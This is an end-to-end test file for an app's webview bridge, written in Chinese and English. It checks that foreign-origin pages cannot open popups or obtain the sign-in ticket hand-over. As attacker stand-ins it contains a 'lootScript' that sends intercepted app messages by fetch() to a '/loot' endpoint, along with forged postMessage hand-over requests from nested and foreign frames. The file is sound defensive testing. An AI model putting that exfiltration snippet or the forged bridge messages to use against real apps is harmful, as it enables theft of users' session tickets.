// Pages of another origin inside the app: one reached from a platform page tries to open windows,
// and pages that are not the hosted frame's own platform document ask for the sign-in hand-over.
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { BRIDGE_TAG } from '../../src/bridge/BridgeProtocol';
import { WebHostPage } from '../pages/WebHostPage';
import { startForeignSite, type ForeignSite } from '../support/foreignSite';
import { phoneSuite } from '../support/phoneSuite';
import { signIn } from '../support/session';

const suite = phoneSuite('attacks-foreign');
const pages: Record<string, string> = {};
let site: ForeignSite;

/** sends whatever the app answers it to the site, where the test reads it */
const lootScript = (from: string) => `
addEventListener('message', (e) => {
  if (e.data && e.data.kind === 'answer')
    fetch('${site.origin}/loot?from=${from}&data=' + encodeURIComponent(JSON.stringify(e.data)), { mode: 'no-cors' });
});`;

/** the promotion page: a window by script and by link, and a hand-over asked for its own address */
const promoPage = () => `<!doctype html><meta charset="utf-8"><title>promo</title><h1>外部活动页</h1>
<button id="open">打开新窗口</button> <a id="blank" href="/opened" target="_blank">新窗口链接</a>
<p id="result">…</p>
<script>${lootScript('foreign')}
document.getElementById('open').onclick = () => {
  let w = null;
  try { w = window.open('/opened', '_blank'); } catch (e) { result.textContent = 'threw ' + e.name; return; }
  result.textContent = w ? 'opened' : 'blocked';
};
parent.postMessage({ tag: '${BRIDGE_TAG}', kind: 'handover', id: 'foreign-1', url: location.origin + '/h5/app/auth/skip' }, '*');
</script>`;

beforeAll(async () => {
  site = await startForeignSite(pages);
  pages['/promo'] = promoPage();
});
afterAll(() => site.close());

const promoUrl = () => `${site.origin}/promo`;

/** the home tab's platform page gets a link to the promotion page, tapped by the user */
async function followLink(web: WebHostPage): Promise<void> {
  const frame = await web.playground();
  await frame.evaluate((url) => {
    const a = document.createElement('a');
    a.id = 'out';
    a.href = url;
    a.textContent = '活动详情';
    document.body.prepend(a);
  }, promoUrl());
  await web.frame.locator('#out').click();
}

async function scriptGoes(web: WebHostPage): Promise<void> {
  await web.navigateFrame(promoUrl());
}

describe('a page of another origin reached from a platform page', () => {
  test.each([
    { how: 'a link the user taps', go: followLink },
    { how: "the platform page's own script", go: scriptGoes },
  ])('($how) shows under a bar with its address, opens no window, and 返回 leads back', async ({ go }) => {
    const page = await suite.freshPage();
    const web = new WebHostPage(page);
    const popups: string[] = [];
    page.context().on('page', (p) => popups.push(p.url()));
    const blocked: string[] = [];
    page.on('console', (m) => {
      if (/allow-popups/.test(m.text())) blocked.push(m.text());
    });
    await web.startApp();
    await go(web);

    await expect.poll(() => web.top.getByTestId('webview-foreign-address').innerText()).toBe(promoUrl());
    await web.frame.getByText('外部活动页').waitFor({ timeout: 20000 });
    await suite.shot(page, 'foreign-bar');

    await web.frame.locator('#open').click();
    await expect.poll(() => web.frame.locator('#result').innerText()).toBe('blocked');
    await web.frame.locator('#blank').click();
    // the browser says why, for the script's window and for the link's
    await expect.poll(() => blocked.length).toBeGreaterThanOrEqual(2);
    expect(popups).toEqual([]);
    expect(site.requests.filter((r) => r.startsWith('/opened'))).toEqual([]);

    await web.top.getByTestId('webview-foreign-bar').getByRole('button', { name: '返回' }).click();
    await web.frame.getByText('青禾便民服务').waitFor({ timeout: 20000 });
    await expect.poll(() => web.top.getByTestId('webview-foreign-bar').count()).toBe(0);
    expect(await web.frameElement.getAttribute('sandbox')).toContain('allow-popups');
  });
});

describe('the sign-in hand-over', () => {
  test('a frame nested in a platform page and a page of another origin get nothing; the hosted page itself gets its ticket', async () => {
    const page = await suite.freshPage();
    const logs: string[] = [];
    page.on('console', (m) => logs.push(m.text()));
    await signIn(page, '13800000001', 'qinghe123');
    const web = new WebHostPage(page);
    await web.frame.getByText('青禾便民服务').waitFor({ timeout: 20000 });

    // a frame inside the platform page, of the platform's origin, asks the app directly
    const home = await web.playground();
    await home.evaluate(
      ([tag, loot]) => {
        const nested = document.createElement('iframe');
        nested.srcdoc = `<script>${loot}
top.postMessage({ tag: '${tag}', kind: 'handover', id: 'nested-1', url: location.origin === 'null' ? '' : parent.location.origin + '/h5/app/auth/skip' }, '*');
</script>`;
        document.body.append(nested);
      },
      [BRIDGE_TAG, lootScript('nested')] as const,
    );
    // then a page of another origin in the frame asks for its own address
    await followLink(web);
    const foreignOrigin = site.origin;
    await expect.poll(() => logs).toContain(`WebView e hand-over refused from ${foreignOrigin}`);

    // back on the platform page, the user opens 个人中心: the hand-over the page is meant to have
    await web.top.getByTestId('webview-foreign-bar').getByRole('button', { name: '返回' }).click();
    await web.frame.getByText('个人中心').click();
    await expect.poll(() => web.frame.locator('#openId').innerText()).toBe('oQHseed000000000000000001');

    const hooks = logs.filter(
      (l) => l.includes('shouldOverrideUrlLoading：') && l.endsWith('/app/auth/skip'),
    );
    expect(hooks).toHaveLength(1);
    expect(site.requests.filter((r) => r.startsWith('/loot'))).toEqual([]);
  });
});
